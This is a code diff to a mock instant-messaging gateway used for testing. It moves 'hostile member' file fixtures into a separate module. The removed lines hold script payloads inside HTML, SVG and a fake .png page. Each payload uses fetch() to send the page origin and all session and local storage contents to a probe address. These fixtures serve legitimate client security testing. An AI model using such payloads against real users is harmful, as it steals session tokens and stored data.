@@ -9,10 +9,9 @@
 // so a client polls with its newest id; "/__admin/im-message" stores a
 // message from another member, as if it had been sent elsewhere.
 import { placeholderPng } from './devtools.mjs';
+import { hostileFileReply, isHostileFile } from './files.mjs';
 
 export const IM_GATEWAY_PREFIX = '/im-gateway';
-/** Where a received file's script reports that it ran (recorded like every request). */
-export const IM_GATEWAY_PROBE = '/probe/received-file';
 const FILES = `${IM_GATEWAY_PREFIX}/files/`;
 const RECALL_WINDOW_MS = 300000;
 const MAX_FILE_BYTES = 10 * 1024 * 1024;
@@ -62,27 +61,8 @@ export const imGatewayFixtures = {
   },
 };
 
-// Files another member sent whose content is a script (each calls the probe
-// address when it runs), one served under a picture's name but as HTML:
-// what a hostile member can send. The probe's place is filled in per reply.
-const PROBE = '__PROBE__';
-const probeScript = (name) =>
-  `fetch('${PROBE}?file=${name}&origin=' + encodeURIComponent(location.origin) + '&storage=' + ` +
-  `encodeURIComponent(JSON.stringify(Object.assign({}, sessionStorage, localStorage))), { mode: 'no-cors' });`;
-const RECEIVED_FILES = {
-  'minutes.html': {
-    contentType: 'text/html',
-    text: `<!doctype html><p>纪要</p><script>${probeScript('html')}</script>`,
-  },
-  'diagram.svg': {
-    contentType: 'image/svg+xml',
-    text: `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${probeScript('svg')}</script></svg>`,
-  },
-  'site-photo-page.png': {
-    contentType: 'text/html',
-    text: `<!doctype html><p>photo</p><script>${probeScript('png')}</script>`,
-  },
-};
+// Files another member sent whose content is a script (the drive's hostile
+// fixtures): what a hostile member can send.
 const receivedFile = (msgId, minutesAgo, displayName, remotePath) => ({
   msgId,
   from: '1002',
@@ -92,7 +72,7 @@ const receivedFile = (msgId, minutesAgo, displayName, remotePath) => ({
 const RECEIVED_FILE_MESSAGES = [
   receivedFile('grp1-f1', 4, '纪要.html', 'minutes.html'),
   receivedFile('grp1-f2', 3, '示意图.svg', 'diagram.svg'),
-  receivedFile('grp1-f3', 2, '现场照片.png', 'site-photo-page.png'),
+  receivedFile('grp1-f3', 2, '现场照片.png', 'photo-page.png'),
 ];
 
 // "imLongHistory": grp-1 holds 45 texts, a minute apart, the oldest first.
@@ -118,10 +98,6 @@ export function resetImGateway(scenario = {}) {
     files: new Map([
       ['site-photo.png', { contentType: 'image/png', bytes: placeholderPng(320, 240, 7) }],
       ['plan.pdf', { contentType: 'application/pdf', bytes: Buffer.from('%PDF-1.4\n%%EOF\n') }],
-      ...Object.entries(RECEIVED_FILES).map(([name, { contentType, text }]) => [
-        name,
-        { contentType, bytes: Buffer.from(text), probed: true },
-      ]),
     ]),
     next: 1,
   };
@@ -310,12 +286,11 @@ export const imGatewayRoutes = {
     return ok();
   }),
   [`GET ${FILES}*`]: ({ path, headers }) => {
-    const file = state.files.get(decodeURIComponent(path.slice(FILES.length)));
+    const name = decodeURIComponent(path.slice(FILES.length));
+    if (isHostileFile(name)) return hostileFileReply(headers, name);
+    const file = state.files.get(name);
     if (!file) return { status: 404, body: { ok: false, error: { code: 404, description: '文件不存在' } } };
-    const bytes = file.probed
-      ? Buffer.from(file.bytes.toString().replaceAll(PROBE, `http://${headers.host}${IM_GATEWAY_PROBE}`))
-      : file.bytes;
-    return { status: 200, body: bytes, contentType: file.contentType };
+    return { status: 200, body: file.bytes, contentType: file.contentType };
   },
 };
 
